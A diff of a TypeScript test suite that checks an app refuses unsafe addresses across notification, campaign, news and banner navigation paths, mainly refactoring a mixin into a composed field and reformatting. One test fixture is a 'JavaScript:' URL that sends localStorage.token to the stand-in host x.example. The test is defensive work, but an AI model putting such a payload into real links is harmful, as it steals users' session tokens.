@@ -24,7 +24,9 @@ import { openInAppBrowser, openUrlWithLaunch, pageBrowser } from './links';
 import { NotificationMixin } from './NotificationMixin';
 import { CustomerBlock } from '../../network/block/CustomerBlock';
 
-class Probe extends NotificationMixin(BasePageState)<undefined> {}
+class Probe extends BasePageState<undefined> {
+  readonly notifications = new NotificationMixin(this);
+}
 
 const ADDRESSES: [string, string][] = [
   ['a script address', ' JavaScript:fetch("//x.example/?t="+localStorage.token)'],
@@ -43,23 +45,71 @@ function start<S extends BasePageState<any>>(state: S, props: S['props']): S {
 }
 
 const message = (fields: object) => NotificationSummaries.fromJson({ id: 'm1', notificationCustomerId: 'nc1', ...fields });
-const card = (action: string, actionUrl: string) => CustomNotificationSummaries.fromJson({ id: 11, actionUrl, customNotificationActionType: { name: action } });
-const campaignWith = (type: string, actionUrl: string) => Campaign.fromJson({ id: 'k1', contentUrl: 'https://k.example/k1.html', actionUrl, campaignActionType: { type } });
+const card = (action: string, actionUrl: string) =>
+  CustomNotificationSummaries.fromJson({ id: 11, actionUrl, customNotificationActionType: { name: action } });
+const campaignWith = (type: string, actionUrl: string) =>
+  Campaign.fromJson({ id: 'k1', contentUrl: 'https://k.example/k1.html', actionUrl, campaignActionType: { type } });
 
 const PATHS: [string, (url: string) => unknown][] = [
-  ['LINK_IN of a message without a type', (url) => start(new Probe(), undefined).navigationRules(message({ notificationActionType: { type: 'LINK_IN' }, url }))],
-  ['LINK_IN of an announcement message', (url) => start(new Probe(), undefined).navigationRules(message({ notificationType: { name: 'announcement' }, notificationActionType: { type: 'LINK_IN' }, url }))],
-  ['LINK_IN of an announcement card', (url) => start(new Probe(), undefined).customNavigationRules(card('LINK_IN', url))],
-  ['LINK_OUT of a message without a type', (url) => start(new Probe(), undefined).navigationRules(message({ notificationActionType: { type: 'LINK_OUT' }, url }))],
+  [
+    'LINK_IN of a message without a type',
+    (url) =>
+      start(new Probe(), undefined).notifications.navigationRules(message({ notificationActionType: { type: 'LINK_IN' }, url })),
+  ],
+  [
+    'LINK_IN of an announcement message',
+    (url) =>
+      start(new Probe(), undefined).notifications.navigationRules(
+        message({ notificationType: { name: 'announcement' }, notificationActionType: { type: 'LINK_IN' }, url }),
+      ),
+  ],
+  [
+    'LINK_IN of an announcement card',
+    (url) => start(new Probe(), undefined).notifications.customNavigationRules(card('LINK_IN', url)),
+  ],
+  [
+    'LINK_OUT of a message without a type',
+    (url) =>
+      start(new Probe(), undefined).notifications.navigationRules(message({ notificationActionType: { type: 'LINK_OUT' }, url })),
+  ],
   [
     'LINK_OUT of a campaign message',
-    (url) => start(new Probe(), undefined).navigationRules(message({ notificationType: { name: 'campaign_detail' }, notificationActionType: { type: 'LINK_OUT' }, campaign: { id: 'k1', actionUrl: url } })),
+    (url) =>
+      start(new Probe(), undefined).notifications.navigationRules(
+        message({
+          notificationType: { name: 'campaign_detail' },
+          notificationActionType: { type: 'LINK_OUT' },
+          campaign: { id: 'k1', actionUrl: url },
+        }),
+      ),
   ],
-  ['LINK_OUT of an announcement card', (url) => start(new Probe(), undefined).customNavigationRules(card('LINK_OUT', url))],
-  ['the action of an inbox message', (url) => start(new MessageDetailScreenState(), { message: message({ notificationActionType: { type: 'LINK_OUT' }, url }), isRead: true }).onAction()],
-  ['the LINK_IN action of a campaign', (url) => start(new CampaignDetailScreenState(), { campaign: campaignWith('LINK_IN', url) }).buttonNavigation()],
-  ['the LINK_OUT action of a campaign', (url) => start(new CampaignDetailScreenState(), { campaign: campaignWith('LINK_OUT', url) }).buttonNavigation()],
-  ['the LINK_OUT action of a news item', (url) => start(new NewsDetailScreenState(), { news: News.fromJson({ id: 'h1', actionUrl: url, newActionType: { type: 'LINK_OUT' } }) }).buttonNavigation()],
+  [
+    'LINK_OUT of an announcement card',
+    (url) => start(new Probe(), undefined).notifications.customNavigationRules(card('LINK_OUT', url)),
+  ],
+  [
+    'the action of an inbox message',
+    (url) =>
+      start(new MessageDetailScreenState(), {
+        message: message({ notificationActionType: { type: 'LINK_OUT' }, url }),
+        isRead: true,
+      }).onAction(),
+  ],
+  [
+    'the LINK_IN action of a campaign',
+    (url) => start(new CampaignDetailScreenState(), { campaign: campaignWith('LINK_IN', url) }).buttonNavigation(),
+  ],
+  [
+    'the LINK_OUT action of a campaign',
+    (url) => start(new CampaignDetailScreenState(), { campaign: campaignWith('LINK_OUT', url) }).buttonNavigation(),
+  ],
+  [
+    'the LINK_OUT action of a news item',
+    (url) =>
+      start(new NewsDetailScreenState(), {
+        news: News.fromJson({ id: 'h1', actionUrl: url, newActionType: { type: 'LINK_OUT' } }),
+      }).buttonNavigation(),
+  ],
   ['a store banner', (url) => start(new StoreScreenState(), undefined).openBanner(Banners.fromJson({ url }))],
   ["the credit application's web page link", (url) => new CreditApplicationScreenState().goToWebviewScreen(url)],
   ["a page's browser tab", (url) => openInAppBrowser(pageBrowser(), url)],
@@ -104,15 +154,32 @@ describe('a refused address', () => {
       await flush();
       expect(nav.names()).toEqual(['HomeScreen']);
       expect([browser.tabs, launcher.opened, storeReview.storePages]).toEqual([[], [], []]);
-      expect(lines.filter(([level]) => level === 'warn' || level === 'error')).toEqual([['warn', expect.stringMatching(/^address not opened: /)]]);
+      expect(lines.filter(([level]) => level === 'warn' || level === 'error')).toEqual([
+        ['warn', expect.stringMatching(/^address not opened: /)],
+      ]);
     });
   });
 
   // the same paths still open what the rule lets through, as the rule parsed it
   it.each<[string, (url: string) => unknown, () => unknown]>([
-    ['LINK_IN', (url) => start(new Probe(), undefined).navigationRules(message({ notificationActionType: { type: 'LINK_IN' }, url })), () => nav.topParams()],
-    ['LINK_OUT', (url) => start(new Probe(), undefined).customNavigationRules(card('LINK_OUT', url)), () => ({ url: browser.tabs[0]?.url })],
-    ['a store banner', (url) => start(new StoreScreenState(), undefined).openBanner(Banners.fromJson({ url })), () => ({ url: browser.tabs[0]?.url })],
+    [
+      'LINK_IN',
+      (url) =>
+        start(new Probe(), undefined).notifications.navigationRules(
+          message({ notificationActionType: { type: 'LINK_IN' }, url }),
+        ),
+      () => nav.topParams(),
+    ],
+    [
+      'LINK_OUT',
+      (url) => start(new Probe(), undefined).notifications.customNavigationRules(card('LINK_OUT', url)),
+      () => ({ url: browser.tabs[0]?.url }),
+    ],
+    [
+      'a store banner',
+      (url) => start(new StoreScreenState(), undefined).openBanner(Banners.fromJson({ url })),
+      () => ({ url: browser.tabs[0]?.url }),
+    ],
     [
       'the store page',
       (url) => {
